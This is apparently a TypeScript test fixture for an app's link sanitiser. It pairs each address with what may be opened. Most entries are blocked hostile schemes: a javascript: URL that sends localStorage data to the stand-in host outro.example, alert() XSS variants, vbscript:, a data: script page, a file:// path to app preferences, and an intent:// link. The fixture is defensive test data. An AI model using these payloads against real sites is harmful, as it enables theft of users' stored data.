/** Addresses a page or a document may carry, and what may be opened for each (null: nothing). */
export const ADDRESSES: [address: string, opens: string | null][] = [
  ['javascript:fetch("//outro.example/?d="+localStorage.app_data)', null],
  ['JAVASCRIPT:alert(1)', null],
  [' \tjavascript:alert(1)', null],
  ['vbscript:msgbox(1)', null],
  ['data:text/html,<script>alert(1)</script>', null],
  ['file:///data/user/0/br.com.ondrevo.quelvo/files/mmkv/preferences', null],
  ['intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end', null],
  ['tel:+5511999999999', null],
  ['http://exemplo.com.br/guia', 'http://exemplo.com.br/guia'],
  [' \tHTTPS://exemplo.com.br/guia?x=1\n', 'HTTPS://exemplo.com.br/guia?x=1'],
];
